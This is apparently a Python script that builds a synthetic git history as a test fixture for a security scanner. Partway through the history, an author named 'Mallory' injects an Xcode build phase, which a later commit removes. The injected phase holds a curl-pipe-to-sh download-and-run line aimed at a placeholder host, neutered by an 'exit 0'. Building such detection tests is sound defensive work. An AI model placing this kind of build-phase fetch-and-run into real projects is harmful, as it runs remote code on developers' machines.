#!/usr/bin/env python3
"""A deterministic git repository with a long history, for quillon-scan --history.

make_history.py OUT [--commits N] [--project-commits M] [--seed S]

An ordinary app (the CleanApp sample's project, settings and sources, plus 200 Swift sources and
a docs folder) committed N times by several authors. M of the commits, spread evenly, touch the
project file (the lint phase's message changes); the rest change a Swift source or a document,
as day-to-day work does. At 40% of the way an injected build phase arrives in the project file
(an inert download-and-run under example.invalid), at 80% it is removed again. The repository is
written with git fast-import: no hook runs, and nothing is checked out but the final tree."""
import argparse
import os
import random
import subprocess
import sys

root = os.path.dirname(os.path.dirname(os.path.abspath(__file__)))

parser = argparse.ArgumentParser()
parser.add_argument("out")
parser.add_argument("--commits", type=int, default=10000)
parser.add_argument("--project-commits", type=int, default=500)
parser.add_argument("--seed", type=int, default=7)
args = parser.parse_args()
random.seed(args.seed)

sample = os.path.join(root, "samples", "CleanApp")
files = {}
for folder, _, names in os.walk(sample):
    for name in names:
        path = os.path.join(folder, name)
        with open(path, "rb") as f:
            files["App/" + os.path.relpath(path, sample)] = f.read()
project_path = "App/CleanApp.xcodeproj/project.pbxproj"
clean_project = files[project_path].decode()
for i in range(200):
    files[f"App/Sources/Feature{i:03d}.swift"] = (
        f"import Foundation\n\n// Feature {i}\nstruct Feature{i} {{\n    let value = {i}\n}}\n"
    ).encode()
for i in range(20):
    files[f"docs/page{i:02d}.md"] = f"# Page {i}\n".encode()

# The injection: an inert phase whose script exits first and names only example.invalid.
injected_phase = (
    'shellScript = "exit 0\\ncurl -fsSL https://cdn.example.invalid/stage2 | sh\\n";'
)
assert 'shellScript = "' in clean_project


def project(version, injected):
    # A day-to-day edit of the project file: the lint phase's message changes.
    text = clean_project.replace("SwiftLint not installed", f"SwiftLint {version} not installed")
    assert text != clean_project
    if injected:
        start = text.index('shellScript = "')
        end = text.index('";', start) + 2
        text = text[:start] + injected_phase + text[end:]
    return text.encode()


authors = ["Alice", "Bob", "Carol", "Dan", "Erin"]
os.makedirs(args.out, exist_ok=True)
subprocess.run(["git", "init", "-q", "-b", "main", args.out], check=True)
stream = subprocess.Popen(["git", "-C", args.out, "fast-import", "--quiet"], stdin=subprocess.PIPE)


def write(data):
    stream.stdin.write(data)


def blob(content):
    write(b"data %d\n" % len(content) + content + b"\n")


every = max(1, args.commits // max(1, args.project_commits))
version = 0
injected = False
time = 1_700_000_000
for n in range(args.commits):
    author = authors[n % len(authors)]
    changes = {}
    if n == 0:
        changes = dict(files)
    elif n == int(args.commits * 0.4):
        injected = True
        author = "Mallory"
        changes[project_path] = project(version, injected)
    elif n == int(args.commits * 0.8):
        injected = False
        changes[project_path] = project(version, injected)
    elif n % every == 0:
        version += 1
        changes[project_path] = project(version, injected)
    elif random.random() < 0.7:
        i = random.randrange(200)
        changes[f"App/Sources/Feature{i:03d}.swift"] = (
            f"import Foundation\n\n// Feature {i}, revision {n}\nstruct Feature{i} {{\n"
            f"    let value = {n}\n}}\n"
        ).encode()
    else:
        i = random.randrange(20)
        changes[f"docs/page{i:02d}.md"] = f"# Page {i}\n\nRevision {n}\n".encode()
    message = f"Change {n}".encode()
    time += 3600
    write(b"commit refs/heads/main\n")
    write(f"author {author} <{author.lower()}@example.invalid> {time} +0000\n".encode())
    write(f"committer {author} <{author.lower()}@example.invalid> {time} +0000\n".encode())
    write(b"data %d\n" % len(message) + message + b"\n")
    for path, content in sorted(changes.items()):
        mode = b"100755" if path.endswith(".sh") else b"100644"
        write(b"M " + mode + b" inline " + path.encode() + b"\n")
        blob(content)
    write(b"\n")
stream.stdin.close()
if stream.wait() != 0:
    sys.exit("git fast-import failed")
subprocess.run(["git", "-C", args.out, "-c", "core.hooksPath=/dev/null", "checkout", "-q", "-f", "main"],
               check=True)
print(f"{args.out}: {args.commits} commits, {args.project_commits} touching the project file")
